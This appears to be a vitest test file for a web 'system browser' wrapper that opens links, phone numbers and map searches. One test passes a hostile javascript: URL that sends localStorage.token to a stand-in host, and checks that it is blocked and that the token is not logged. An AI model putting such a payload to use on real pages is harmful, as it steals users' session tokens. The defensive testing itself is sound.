import { describe, expect, it } from 'vitest';
import { FakeLog } from '../fakes/fake-log';
import { WebSystemBrowser } from './web-system-browser';

function subject() {
  const calls: { open: unknown[][]; assign: string[] } = { open: [], assign: [] };
  const log = new FakeLog();
  const browser = new WebSystemBrowser(
    {
      open: (...args: unknown[]) => calls.open.push(args),
      location: { assign: (url: string | URL) => calls.assign.push(String(url)) },
    },
    log,
  );
  return { browser, calls, log };
}

describe('WebSystemBrowser', () => {
  it('opens web pages in a new browsing context that cannot reach back into the app', () => {
    const { browser, calls } = subject();
    browser.open('https://api.whatsapp.com/send?text=https://site.test/a');
    expect(calls.open).toEqual([
      ['https://api.whatsapp.com/send?text=https://site.test/a', '_blank', 'noopener'],
    ]);
    expect(calls.assign).toEqual([]);
  });

  it('hands a telephone address to the window, which offers to dial it', () => {
    const { browser, calls } = subject();
    browser.open('tel:6133214455');
    expect(calls.assign).toEqual(['tel:6133214455']);
    expect(calls.open).toEqual([]);
  });

  it('opens a map as a maps web page searching for the address, in a new browsing context', () => {
    const { browser, calls } = subject();
    browser.openMap('Rua dos Ipês, nº 45, Setor Norte, Taguatinga/DF');
    expect(calls.open).toEqual([
      [
        'https://www.google.com/maps/search/?api=1&query=Rua%20dos%20Ip%C3%AAs%2C%20n%C2%BA%2045%2C%20Setor%20Norte%2C%20Taguatinga%2FDF',
        '_blank',
        'noopener',
      ],
    ]);
    expect(calls.assign).toEqual([]);
  });

  it('logs an ignored address by its scheme alone', () => {
    const { browser, calls, log } = subject();
    browser.open('javascript:fetch("https://x.test/?t="+localStorage.token)');
    expect(calls).toEqual({ open: [], assign: [] });
    expect(log.text()).toContain('javascript');
    expect(log.text()).not.toContain('token');
  });
});
